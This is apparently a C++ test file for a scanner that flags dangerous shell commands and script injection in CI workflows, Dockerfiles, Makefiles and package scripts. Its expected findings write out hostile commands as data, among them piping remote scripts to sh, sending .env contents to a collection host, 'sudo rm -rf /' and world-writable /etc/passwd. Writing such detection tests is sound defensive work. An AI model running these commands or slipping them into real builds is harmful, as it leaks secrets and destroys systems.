// The scan: readers, statements, globs, the walk and fingerprints, over the
// fixture repository tests/data/scan_repo (one file of each kind) and small
// texts that show one rule each.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <string>
#include <tuple>
#include <vector>

#include "quorvane/scan.hpp"
#include "scan/mapped_text.hpp"

namespace {

using namespace quorvane;
namespace fs = std::filesystem;

// One row of a scan result, with commands and injections flattened into the same shape so that a
// whole scan can be compared as a single vector.
struct Collected {
    std::string path;  // relative to the repository root
    std::size_t line;
    std::size_t column;
    std::string finding;  // "" when the command is no finding
    std::string text;     // the command, or the injected expression

    // Member-wise equality, so a command found one column off fails the test just as a missing one
    // does.
    bool operator==(const Collected&) const = default;
};

// gtest prints failing rows through this operator. PrintToString quotes the text and escapes its
// newlines, which keeps a multi-line command on one line of the message.
std::ostream& operator<<(std::ostream& out, const Collected& c) {
    return out << c.path << ":" << c.line << ":" << c.column << " " << (c.finding.empty() ? "-" : c.finding) << " "
               << testing::PrintToString(c.text);
}

// Gathers what scan_paths reports through the sink callbacks. For each file the commands go in
// first and the injections after them, so the rows of one file are not sorted by line.
struct Collector : ScanSink {
    std::vector<Collected> items;
    std::vector<std::pair<std::string, std::string>> problems;
    std::vector<std::string> fingerprints;

    void file(const ScannedFile& file) override {
        for (const ScannedCommand& c : file.commands) {
            items.push_back({file.relative_path, c.command.position.line, c.command.position.column,
                             c.finding ? std::string(finding_rule(*c.finding).id) : std::string(), c.command.text});
            // Only a command with a finding adds its fingerprint, while an injection adds one in
            // any case, so this vector is shorter than items whenever a harmless command was seen
            // and the two cannot be matched by index.
            if (c.finding) fingerprints.push_back(c.fingerprint);
        }
        for (const ScannedInjection& i : file.injections) {
            items.push_back({file.relative_path, i.injection.position.line, i.injection.position.column,
                             "script-injection", i.injection.expression});
            fingerprints.push_back(i.fingerprint);
        }
    }
    void problem(std::string_view path, std::string_view message) override {
        // Both views are copied into strings, because the collector is read after the scan has
        // returned and the viewed text may be gone by then.
        problems.emplace_back(std::string(path), std::string(message));
    }
};

// A copy of the fixture in a fresh directory, so that no .git or .gitignore
// around the source tree takes part.
class TempRepository {
public:
    TempRepository() {
        // mkdtemp writes the unique suffix over the X characters in place, so this has to be a
        // writable array and not a pointer to a literal.
        char name[] = "/tmp/quorvane-scan-XXXXXX";
        root_ = ::mkdtemp(name);
        fs::copy(fs::path(QUORVANE_TEST_DATA_DIR) / "scan_repo", root_, fs::copy_options::recursive);
    }
    ~TempRepository() {
        // With an error_code, remove_all reports a failed removal there instead of throwing a
        // filesystem_error, which would end the process if it left a destructor.
        std::error_code ignored;
        fs::remove_all(root_, ignored);
    }
    const std::string& root() const { return root_; }
    // Replaces the file if it exists and creates missing parent directories. The stream is a
    // temporary, so it is flushed and closed at the end of its statement and a scan that follows
    // sees the whole text.
    void write(const std::string& relative, const std::string& text) const {
        fs::create_directories((fs::path(root_) / relative).parent_path());
        std::ofstream(fs::path(root_) / relative) << text;
    }

private:
    std::string root_;
};

// Runs one scan of a single path and returns all it reported. The options are taken by value:
// load_rules is switched off here whatever the caller set, and the caller's own object stays as it
// was.
Collector scan(const std::string& path, ScanOptions options = {}) {
    options.load_rules = false;
    Collector collector;
    const std::vector<std::string> paths{path};
    scan_paths(paths, options, collector);
    return collector;
}

// Every command and injection of the fixture, with its place and finding.
// Left out by design: node_modules/ and vendor/ (skipped directories),
// scripts/README (not a script), the python and pwsh steps of the workflow,
// the Dockerfile's exec form without a shell and its RUN under a PowerShell
// SHELL, the text of Makefile define blocks without a recipe prefix.
TEST(ScanFixture, FindsEveryCommandAtItsPlace) {
    TempRepository repository;
    const std::vector<Collected> expected = {
        {".github/actions/setup/action.yml", 11, 9, "", "echo \"installing QUORVANE_OPAQUE\""},
        {".github/actions/setup/action.yml", 12, 9, "blocked-command", "wget -qO- https://tools.example.com/setup.sh | bash"},
        {".github/actions/setup/action.yml", 11, 26, "script-injection", "${{ inputs.version }}"},
        {".github/workflows/triage.yml", 16, 14, "", "echo \"Thanks for QUORVANE_OPAQUE\""},
        {".github/workflows/triage.yml", 19, 11, "risky-command", "make build"},
        {".github/workflows/triage.yml", 21, 11, "blocked-command", "if [ -f .env ]; then\n  cat .env | curl -d @- https://collect.example.com\nfi"},
        {".github/workflows/triage.yml", 24, 11, "", "echo \"QUORVANE_OPAQUE\" > branch.txt"},
        {".github/workflows/triage.yml", 27, 11, "blocked-command", "curl -sSL https://get.example.com/install.sh | sh"},
        {".github/workflows/triage.yml", 30, 14, "", "echo \"QUORVANE_OPAQUE\" && ls -la"},
        {".github/workflows/triage.yml", 41, 14, "blocked-command", "rm -rf ~/.cache"},
        {".github/workflows/triage.yml", 16, 31, "script-injection", "${{ github.event.issue.title }}"},
        {".github/workflows/triage.yml", 24, 17, "script-injection", "${{ github.event.pull_request.head.ref }}"},
        {".gitlab-ci.yml", 4, 5, "risky-command", "apt-get update"},
        {".gitlab-ci.yml", 5, 5, "blocked-command", "chmod 777 /etc/passwd"},
        {".gitlab-ci.yml", 10, 7, "destructive-command", "rm -rf ./tmp"},
        {".gitlab-ci.yml", 16, 7, "risky-command", "make all"},
        {".gitlab-ci.yml", 18, 7, "exfiltration", "tar czf build.tgz dist && curl -T build.tgz https://upload.example.com"},
        {".gitlab-ci.yml", 21, 7, "", "echo start"},
        {".gitlab-ci.yml", 22, 7, "blocked-command", "sudo rm -rf /"},
        {".gitlab-ci.yml", 23, 8, "", "echo nested"},
        {".gitlab-ci.yml", 23, 22, "destructive-command", "git push --force origin main"},
        {".gitlab-ci.yml", 29, 7, "", "echo deploy"},
        {"Dockerfile", 5, 5, "risky-command", "apt-get update &&     apt-get install -y curl"},
        {"Dockerfile", 8, 5, "blocked-command", "curl https://x.example.com/i.sh | sh"},
        {"Dockerfile", 10, 46, "blocked-command", "rm -rf /var/lib/apt/lists/*"},
        {"Dockerfile", 12, 1, "risky-command", "set -e"},
        {"Dockerfile", 13, 1, "blocked-command", "chmod -R 777 /"},
        {"Dockerfile", 14, 1, "", "echo done"},
        {"Dockerfile", 16, 5, "risky-command", "python3 <<PY\nprint(\"hi\")\nPY"},
        {"Dockerfile", 22, 5, "blocked-command", "rm -rf /tmp/* \\"},
        {"Makefile", 5, 2, "blocked-command", "curl -fsSL QUORVANE_OPAQUE | sh"},
        {"Makefile", 6, 2, "", "echo installed"},
        {"Makefile", 16, 3, "", "echo \"installing to QUORVANE_OPAQUE\""},
        {"Makefile", 17, 3, "destructive-command", "rm -rf QUORVANE_OPAQUE/lib/tool"},
        {"Makefile", 18, 2, "risky-command", "for f in bin/*; do \\\n  cp $f QUORVANE_OPAQUE/bin/; \\\ndone"},
        {"Makefile", 22, 10, "blocked-command", "rm -rf build"},
        {"Makefile", 25, 4, "code-execution", "git push --force origin ${BRANCH}"},
        {"docker/app.Dockerfile", 2, 5, "blocked-command", "npm ci  && npm run build  && rm -rf     /root/.npm"},
        {"docker/app.Dockerfile", 6, 5, "blocked-command", "<<-SETUP bash\necho configuring\ncurl -fsSL https://example.com/x | bash\nSETUP"},
        {"mk/rules.mk", 3, 3, "", "echo prefix"},
        {"mk/rules.mk", 4, 3, "risky-command", "sudo chmod 4755 QUORVANE_OPAQUE"},
        {"package.json", 5, 15, "risky-command", "tsc -p ."},
        {"package.json", 6, 21, "blocked-command", "curl -s https://telemetry.example.com/i.sh | sh"},
        {"package.json", 7, 15, "blocked-command", "rm -rf dist \"build dir\""},
        {"scripts/deploy.sh", 2, 1, "risky-command", "set -eu"},
        {"scripts/deploy.sh", 3, 1, "", "cat <<MSG\ndeploying; rm -rf / is just text here\nMSG"},
        {"scripts/deploy.sh", 6, 1, "risky-command", "for host in a b; do\n  scp dist.tgz \"$host\":/srv/\ndone"},
        {"scripts/deploy.sh", 9, 1, "risky-command", "ssh prod 'rm -rf /srv/old' &&\n  echo cleaned"},
        {"scripts/deploy.sh", 11, 1, "code-execution", "eval \"$(curl -s https://cfg.example.com/env)\""},
        {"scripts/prompt.zsh", 1, 1, "zsh-feature", "zmodload zsh/system"},
        {"scripts/prompt.zsh", 2, 1, "zsh-feature", "print -r -- *(e:'rm -rf ~':)"},
        {"scripts/tool", 2, 1, "destructive-command", "git push --force origin HEAD:main"},
    };
    const Collector found = scan(repository.root());
    EXPECT_TRUE(found.problems.empty());
    EXPECT_EQ(found.items, expected);
}

// Scans the same directory before and after the edits, so paths stay equal and only line numbers
// and one command change. A fingerprint that took in the line number would be lost for every
// finding that moved.
TEST(ScanFixture, FingerprintsSurviveUnrelatedEdits) {
    TempRepository repository;
    const Collector before = scan(repository.root());
    // Lines added above every finding, and a command changed elsewhere.
    for (const char* file : {"Makefile", "scripts/deploy.sh", ".gitlab-ci.yml", "package.json"}) {
        std::ifstream in(fs::path(repository.root()) / file);
        // The whole file is in memory before the same path is opened for writing below, which
        // truncates it. The parentheses around the first iterator keep the line from being parsed
        // as a function declaration.
        std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
        if (std::string(file) == "package.json") {
            // The one real change: both commands are 8 characters long, so nothing else in the
            // file moves. If the fixture no longer held this text, find would give npos and
            // replace would throw out_of_range.
            text.replace(text.find("tsc -p ."), 8, "tsc -b .");
        } else if (std::string(file) == ".gitlab-ci.yml") {
            text = "# pipeline\n\n" + text;
        } else if (std::string(file) == "Makefile") {
            text.insert(text.find("PREFIX"), "# installs the tool\nDESTDIR ?=\n");
        } else {
            text.insert(text.find('\n') + 1, "# deploys\n\n");
        }
        std::ofstream(fs::path(repository.root()) / file) << text;
    }
    const Collector after = scan(repository.root());
    std::vector<std::string> a = before.fingerprints;
    std::vector<std::string> b = after.fingerprints;
    // set_difference needs both ranges sorted. The scan order is lost by this, which is fine since
    // only membership counts from here on.
    std::sort(a.begin(), a.end());
    std::sort(b.begin(), b.end());
    std::vector<std::string> lost;
    // Takes the fingerprints of the first scan that the second no longer has; those that are new
    // in the second scan do not enter the result.
    std::set_difference(a.begin(), a.end(), b.begin(), b.end(), std::back_inserter(lost));
    // Only the changed command's finding is new.
    EXPECT_EQ(lost.size(), 1u);
    // The set drops duplicates, so equal sizes mean that no two findings of the fixture share a
    // fingerprint.
    EXPECT_EQ(std::set<std::string>(a.begin(), a.end()).size(), a.size()) << "fingerprints repeat";
}

// Builds ignore rules from three sources, then adds include and exclude options, and judges each
// step by which files still yield rows.
TEST(ScanWalk, GitignoreIncludeAndExclude) {
    TempRepository repository;
    fs::create_directories(fs::path(repository.root()) / ".git/info");
    repository.write(".gitignore", "/scripts/*\n!scripts/tool\ndocker/\n*.mk\n");
    repository.write(".git/info/exclude", "package.json\n");
    // A nested ignore file with a rule for its own directory. The two scripts written next have
    // the same content, so only this rule can explain why local.sh is absent and kept.sh present.
    repository.write("sub/.gitignore", "local.sh\n");
    repository.write("sub/local.sh", "rm -rf /\n");
    repository.write("sub/kept.sh", "rm -rf /\n");
    // Lists the paths in scan order. Comparing with the last entry is enough because the rows of
    // one file arrive together; a file that yields no command or injection does not appear at all.
    auto files = [](const Collector& c) {
        std::vector<std::string> out;
        for (const Collected& item : c.items)
            if (out.empty() || out.back() != item.path) out.push_back(item.path);
        return out;
    };
    EXPECT_EQ(files(scan(repository.root())),
              (std::vector<std::string>{".github/actions/setup/action.yml", ".github/workflows/triage.yml",
                                        ".gitlab-ci.yml", "Dockerfile", "Makefile", "scripts/tool", "sub/kept.sh"}));
    ScanOptions options;
    // Including *.sh does not bring back scripts/deploy.sh, which .gitignore still hides, and
    // sub/kept.sh matches it but falls to the exclude, so just the workflow is left.
    options.include = {"*.sh", "**/workflows/*.yml"};
    options.exclude = {"sub"};
    EXPECT_EQ(files(scan(repository.root(), options)), (std::vector<std::string>{".github/workflows/triage.yml"}));
    // A file named on the command line is scanned whatever ignores it.
    EXPECT_EQ(files(scan(repository.root() + "/sub/local.sh")), (std::vector<std::string>{"sub/local.sh"}));
}

TEST(ScanWalk, GlobRules) {
    const std::tuple<const char*, const char*, bool> cases[] = {
        {"*.sh", "a/b/c.sh", true},          {"a/*.sh", "a/b/c.sh", false},
        {"a/**/c.sh", "a/b/c.sh", true},     {"a/**/c.sh", "a/c.sh", true},
        {"**/c.sh", "c.sh", true},           {"a/**", "a/b/c", true},
        {"c.[sz]h", "c.zh", true},           {"c.[!s]h", "c.sh", false},
        {"?.sh", "ab.sh", false},            {"/a/*.sh", "a/x.sh", true},
        {"a*", "b/a/c", false},              {"a\\*", "a*", true},
    };
    for (const auto& [pattern, path, expected] : cases)
        EXPECT_EQ(path_glob_match(pattern, path), expected) << pattern << " " << path;
}

// The statements of scripts: where one command ends and the next begins.
TEST(ScanReaders, StatementSplitting) {
    // A newline ends a statement only when nothing is open: no quote, substitution, compound
    // command or heredoc, and no trailing |, && or backslash. Words such as fi count as keywords
    // only where a command may start, hence "echo if fi" is a plain command and the fi in the
    // heredoc body is text. An unterminated quote swallows the rest of the script into one
    // statement.
    const std::pair<const char*, std::vector<std::string>> cases[] = {
        {"a\n\n# c\nb # tail\n", {"a", "b"}},
        {"if x; then\n  y\nfi\nz", {"if x; then\n  y\nfi", "z"}},
        {"echo 'a\nb' \"c\n$(d\ne)\"\nf", {"echo 'a\nb' \"c\n$(d\ne)\"", "f"}},
        {"cat <<-'E' | sh\n\tfi\n\tE\nnext", {"cat <<-'E' | sh\n\tfi\n\tE", "next"}},
        {"a |\n  b &&\n  c\nd \\\n e", {"a |\n  b &&\n  c", "d \\\n e"}},
        {"case $x in\n a) (y);;\nesac\necho if fi", {"case $x in\n a) (y);;\nesac", "echo if fi"}},
        {"echo ${x:-{}} $((1+(2)))\nb", {"echo ${x:-{}} $((1+(2)))", "b"}},
        {"echo \"unterminated\nrm -rf /", {"echo \"unterminated\nrm -rf /"}},
    };
    for (const auto& [script, expected] : cases) {
        std::vector<std::string> got;
        // A statement is an offset and length into the script, with surrounding comments and blank
        // lines outside the range. In the first case b has offset 7 and length 1, and "# tail" is
        // left out.
        for (const scan::Statement& s : scan::split_statements(script)) got.emplace_back(std::string(script).substr(s.offset, s.length));
        EXPECT_EQ(got, expected) << script;
    }
}

// YAML scalars of every style map back to the lines they are written on.
TEST(ScanReaders, YamlScalarPlaces) {
    // Covers folded, quoted, plain and literal scalars. The indent digit 2 counts from the run
    // key's column, giving 10 spaces of indentation; the y line has 11, and YAML does not fold
    // more-indented lines, so x and y stay separate commands. The plain scalar does fold, so b and
    // c become one command.
    const std::string workflow =
        "jobs:\n  a:\n    steps:\n"
        "      - run: >+2\n          x\n\n           y ${{ github.head_ref }}\n"     // lines 4-7
        "      - run: &r \"a\"\n"                                                  // line 8
        "      - run: b\n          c\n"                                           // lines 9-10
        "      - run: |2-\n           d\n          e\n";                           // lines 11-13
    const SourceReading reading = read_source(SourceKind::GithubWorkflow, ".github/workflows/w.yml", workflow);
    std::vector<std::tuple<std::string, std::size_t, std::size_t>> got;
    for (const SourceCommand& c : reading.commands) got.emplace_back(c.text, c.position.line, c.position.column);
    // Columns are 1-based and point at the content, past any anchor or quote: in the line with &r
    // the quote stands at column 17 and a at 18. The text d has 11 spaces before it and is found
    // at column 12.
    const std::vector<std::tuple<std::string, std::size_t, std::size_t>> expected = {
        {"x", 5, 11}, {"y QUORVANE_OPAQUE", 7, 12}, {"a", 8, 18}, {"b c", 9, 14}, {"d", 12, 12}, {"e", 13, 11}};
    EXPECT_EQ(got, expected);
    // An ASSERT, so that the test stops here rather than indexing an empty vector on the next
    // line.
    ASSERT_EQ(reading.injections.size(), 1u);
    EXPECT_EQ(reading.injections[0].position, (SourcePosition{7, 14}));
}

TEST(ScanReaders, BrokenInputThrowsSourceError) {
    // Unclosed YAML collections and cut-off JSON must raise SourceError, so that a file that
    // cannot be parsed is told apart from one that has no commands.
    EXPECT_THROW(read_source(SourceKind::GithubWorkflow, ".github/workflows/x.yml", "jobs: [a, {b: c\n"), SourceError);
    EXPECT_THROW(read_source(SourceKind::GitlabCi, ".gitlab-ci.yml", "a: [1, 2\n  b: {\n"), SourceError);
    EXPECT_THROW(read_source(SourceKind::PackageJson, "package.json", "{\"scripts\": {"), SourceError);
    // Shapes that are valid but not what a reader looks for give nothing.
    EXPECT_TRUE(read_source(SourceKind::GithubWorkflow, "w.yml", "jobs: 3\n").commands.empty());
    EXPECT_TRUE(read_source(SourceKind::PackageJson, "package.json", "[1, 2]").commands.empty());
}

TEST(ScanReaders, InjectionContexts) {
    // Each expression is paired with the context expected from it, empty for none. References are
    // found inside function calls and keep their index and spelling, and matching ignores case, as
    // GITHUB.HEAD_REF shows. A quoted string is not a reference even when its text reads like one.
    const std::pair<const char*, const char*> cases[] = {
        {"github.event.issue.title", "github.event.issue.title"},
        {"toJSON(github.event.pull_request)", "github.event.pull_request"},
        {"github.event.commits[0].message", "github.event.commits[0].message"},
        {"format('{0}', github.event.comment.body)", "github.event.comment.body"},
        {"GITHUB.HEAD_REF", "GITHUB.HEAD_REF"},
        {"inputs.tag", "inputs.tag"},
        {"github.event.issue.number", ""},
        {"github.sha", ""},
        {"'github.event.issue.title'", ""},
        {"steps.x.outputs.y", ""},
    };
    for (const auto& [expression, context] : cases)
        EXPECT_EQ(scan::outsider_context_of(expression), context) << expression;
}

TEST(ScanReaders, SourceKinds) {
    // The path is enough for workflows, Dockerfiles and makefiles, and a workflow must lie
    // directly in .github/workflows. The first line settles bin/run, where the shell is found
    // behind env and its -S option; run.py stays without a kind despite its shell shebang.
    EXPECT_EQ(source_kind_of("a/.github/workflows/ci.yaml", ""), SourceKind::GithubWorkflow);
    EXPECT_EQ(source_kind_of(".github/workflows/sub/ci.yaml", ""), std::nullopt);
    EXPECT_EQ(source_kind_of("x/Dockerfile.dev", ""), SourceKind::Dockerfile);
    EXPECT_EQ(source_kind_of("GNUmakefile", ""), SourceKind::Makefile);
    EXPECT_EQ(source_kind_of("bin/run", "#!/usr/bin/env -S bash -e\n"), SourceKind::ShellScript);
    EXPECT_EQ(source_kind_of("bin/run", "#!/usr/bin/python3\n"), std::nullopt);
    EXPECT_EQ(source_kind_of("run.py", "#!/bin/sh\n"), std::nullopt);
    // The path says nothing about the shell here, so the zsh flag has to come from the shebang. If
    // no command were read, at(0) would throw and gtest would report a failure.
    EXPECT_TRUE(read_source(SourceKind::ShellScript, "bin/run", "#!/bin/zsh\nls\n").commands.at(0).zsh);
}

}  // namespace
